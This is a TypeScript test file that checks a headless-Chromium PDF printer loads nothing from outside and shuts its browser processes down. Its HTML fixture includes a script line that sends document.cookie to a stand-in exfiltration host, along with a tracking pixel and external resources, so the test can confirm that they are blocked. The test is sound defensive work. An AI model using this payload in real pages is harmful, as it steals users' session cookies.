/*
 * Renders small HTML documents through a real headless Chromium and checks the PDFs, the network
 * silence and the end of the browser process. One printing instance and one recording proxy serve
 * both tests: the proxy notes connection attempts, and a scan of /proc finds print browsers still
 * running.
 */
import { after, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { readdirSync, readFileSync } from 'node:fs';
import { ChromiumPrinting } from './printing';
import { findChromium } from './launch';
import { startRecordingProxy, type RecordingProxy } from '../../test-support/recording-proxy';

/** Command lines of this process's own children that run a print profile. */
function printBrowsers(): string[] {
  const found: string[] = [];
  for (const pid of readdirSync('/proc').filter((name) => /^\d+$/.test(name))) {
    try {
      // The parent pid is the 4th field, after the command name in parentheses.
      const ppid = Number(readFileSync(`/proc/${pid}/stat`, 'utf8').replace(/^.*\) /s, '').split(' ')[1]);
      // Arguments in cmdline are separated by NUL bytes. A process that has exited but is not yet
      // reaped reads as empty here, so it does not count.
      const command = readFileSync(`/proc/${pid}/cmdline`, 'utf8').replace(/\0/g, ' ');
      if (ppid === process.pid && command.includes('zentalo-print-')) found.push(command);
    } catch {
      // gone meanwhile
    }
  }
  return found;
}

async function noPrintBrowserWithin(ms: number): Promise<string[]> {
  const deadline = Date.now() + ms;
  for (;;) {
    const left = printBrowsers();
    // Scanning comes before the deadline check, so even 0 ms gives one scan; leftover command
    // lines are returned for the assertion to show.
    if (left.length === 0 || Date.now() >= deadline) return left;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

describe('PDF rendering', () => {
  let proxy: RecordingProxy | null = null;
  const printing = new ChromiumPrinting({
    executable: findChromium,
    // Started on first use and kept: a later browser gets the same proxy, so its record spans both
    // documents.
    proxy: async () => (proxy ??= await startRecordingProxy()).address,
  });

  after(async () => {
    await printing.stop();
    await proxy?.close();
  });

  it('renders documents to PDF one after another without loading anything from outside', async () => {
    const html = (n: number) => `<!doctype html><html><head><link rel="stylesheet" href="https://styles.example.com/a.css"></head>
      <body><h1>Bericht ${n}</h1><img src="https://images.example.com/track.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">
      <script>document.body.innerHTML = 'script ran'; fetch('https://exfil.example.com/?' + document.cookie);</script>
      <iframe src="https://frame.example.com/"></iframe></body></html>`;
    // Each awaited job takes the active count from 1 back to 0, so the second document launches a
    // new browser.
    for (const n of [1, 2]) {
      const pdf = Buffer.from(await printing.printToPDF(html(n), { pageSize: 'A4', printBackground: true }));
      assert.equal(pdf.subarray(0, 5).toString('latin1'), '%PDF-');
      assert.ok(pdf.length > 500);
    }
    assert.deepEqual(proxy?.connections ?? [], []);
  });

  it('ends the print browser with its job, also when documents overlap', async () => {
    // Both calls raise the count to 2 before either renders, so they share one browser, stopped
    // only when the count returns to 0.
    const pdfs = await Promise.all([1, 2].map((n) => printing.printToPDF(`<p>Bericht ${n}</p>`, { pageSize: 'A4', printBackground: true })));
    assert.equal(pdfs.length, 2);
    assert.deepEqual(await noPrintBrowserWithin(5000), []);
  });
});
